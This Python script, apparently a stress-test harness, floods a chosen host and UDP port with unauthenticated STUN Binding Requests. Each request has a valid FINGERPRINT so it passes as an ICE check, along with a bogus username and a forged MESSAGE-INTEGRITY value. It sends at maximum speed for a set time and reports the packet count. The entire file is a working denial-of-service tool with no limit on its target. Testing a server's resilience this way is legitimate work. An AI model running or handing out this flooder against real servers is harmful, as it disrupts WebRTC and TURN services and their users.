"""A flood of unauthenticated STUN Binding Requests at one UDP port, as fast
as one process can send them: each has a FINGERPRINT (so it reads as an ICE
check), a USERNAME of no call and a made-up MESSAGE-INTEGRITY.

Usage: stun_flood.py HOST PORT SECONDS

Runs SECONDS at most (or until SIGTERM) and prints one JSON line: how many
requests it sent and in how many seconds."""

import binascii
import json
import os
import signal
import socket
import struct
import sys
import time


def request():
    username = b"flood:nobody"
    attrs = struct.pack("!HH", 0x0006, len(username)) + username
    attrs += struct.pack("!HH", 0x0008, 20) + os.urandom(20)
    header = struct.pack("!HHI", 0x0001, len(attrs) + 8, 0x2112A442) + os.urandom(12)
    crc = (binascii.crc32(header + attrs) ^ 0x5354554E) & 0xFFFFFFFF
    return header + attrs + struct.pack("!HHI", 0x8028, 4, crc)


def main():
    host, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
    stop = {"now": False}
    signal.signal(signal.SIGTERM, lambda *a: stop.update(now=True))
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 20)
    sock.connect((host, port))
    datagram = request()
    send = sock.send
    sent = 0
    start = time.monotonic()
    end = start + seconds
    while not stop["now"]:
        for _ in range(1000):
            try:
                send(datagram)
                sent += 1
            except OSError:
                pass
        if time.monotonic() >= end:
            break
    print(json.dumps({"sent": sent, "seconds": round(time.monotonic() - start, 3)}), flush=True)


if __name__ == "__main__":
    main()
